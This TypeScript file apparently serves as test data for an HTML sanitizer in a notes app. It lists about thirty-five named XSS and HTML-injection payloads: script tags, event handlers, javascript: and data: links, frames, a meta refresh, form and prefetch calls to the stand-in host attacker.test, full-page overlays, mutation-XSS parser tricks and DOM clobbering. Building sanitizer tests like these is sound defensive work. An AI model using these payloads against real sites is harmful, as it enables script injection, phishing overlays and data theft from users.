/** Tells the page around the notes that a script ran. */
export const RAN = "top.postMessage('ran','*')"

/** Whoever gets here has left the notes, or has sent something along. */
export const AWAY = 'http://attacker.test/'

const FORM = `<form action="${AWAY}"><input name="a" value="b">`

export const attacks: Record<string, string> = {
  script: `<script>${RAN}</script>`,
  'script in a drawing': `<svg><script>${RAN}</script></svg>`,
  'handler of a picture': `<img src="x" onerror="${RAN}">`,
  'handler of a drawing': `<svg onload="${RAN}"></svg>`,
  'handler of a field': `<input autofocus onfocus="${RAN}">`,
  'handler of a list': `<select autofocus onfocus="${RAN}"></select>`,
  'handler of details': `<details open ontoggle="${RAN}">a</details>`,
  'handler of a video': `<video><source onerror="${RAN}"></video><audio src="x" onerror="${RAN}">`,
  'handler of an animation': `<p style="animation:a 1s" onanimationstart="${RAN}">a</p><style>@keyframes a{}</style>`,
  'handler of an unknown element': `<x-a onclick="${RAN}" tabindex="0" onfocus="${RAN}">a</x-a>`,
  'handler of the page': `<body onload="${RAN}" onpageshow="${RAN}">`,
  'script link': `<a href="javascript:${RAN}">a</a>`,
  'disguised script link': `<a href=" &#1;java&#9;script&colon;${RAN}">a</a>`,
  'script link in a drawing': `<svg><a xlink:href="javascript:${RAN}"><text y="20">a</text></a></svg>`,
  'script link in a formula': `<math><mi href="javascript:${RAN}" xlink:href="javascript:${RAN}">a</mi></math>`,
  'script link on a map': `<img usemap="#m"><map name="m"><area shape="default" href="javascript:${RAN}"></map>`,
  'link that is changed later': `<svg><a id="x"><text y="20">a</text><animate attributeName="href" values="javascript:${RAN}"/><set attributeName="href" to="javascript:${RAN}"/></a></svg>`,
  'page as a link': `<a href="data:text/html,<script>${RAN}</script>">a</a>`,
  'script as a button': `<form><button formaction="javascript:${RAN}">a</button></form>`,
  'script in a frame': `<iframe src="javascript:${RAN}"></iframe><iframe srcdoc="<script>${RAN}</script>"></iframe>`,
  'page in a frame': `<iframe src="data:text/html,<script>${RAN}</script>"></iframe><iframe src="${AWAY}"></iframe>`,
  'page in an object': `<object data="${AWAY}"></object><embed src="${AWAY}"><object data="data:text/html,<script>${RAN}</script>"></object>`,
  refresh: `<meta http-equiv="refresh" content="0;url=${AWAY}">`,
  'other base': `<base href="${AWAY}"><a href="a">a</a>`,
  'loaded ahead': `<link rel="prefetch" href="${AWAY}"><link rel="stylesheet" href="${AWAY}"><link rel="preload" as="script" href="${AWAY}">`,
  form: `${FORM}<button>a</button></form>`,
  'form that sends by a picture': `${FORM}<input type="image" src="x"></form>`,
  'loaded style': `<style>@import "${AWAY}";</style>`,
  'style that hides the buttons': '<style>*{display:none!important}</style>',
  cover:
    '<div style="position:fixed;inset:0;z-index:99999;background:red;width:200vw;height:200vh"></div>',
  'cover in the top layer':
    '<dialog open popover="manual" style="position:fixed;inset:0;width:100vw;height:100vh">a</dialog>',
  'markup that changes when it is read again': `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=x onerror=${RAN}&gt;">`,
  'markup in a title': `<noscript><p title="</noscript><img src=x onerror=${RAN}>"></noscript>`,
  'markup in a drawing': `<svg></p><style><a id="</style><img src=x onerror=${RAN}>">`,
  'markup in a template': `<template><img src="x" onerror="${RAN}"></template><p><template shadowrootmode="open"><script>${RAN}</script></template></p>`,
  'names of the page’s own': `<form name="body"><input name="append"></form><img name="querySelector"><a id="initData"></a><a id="parent" href="${AWAY}"></a>`,
}
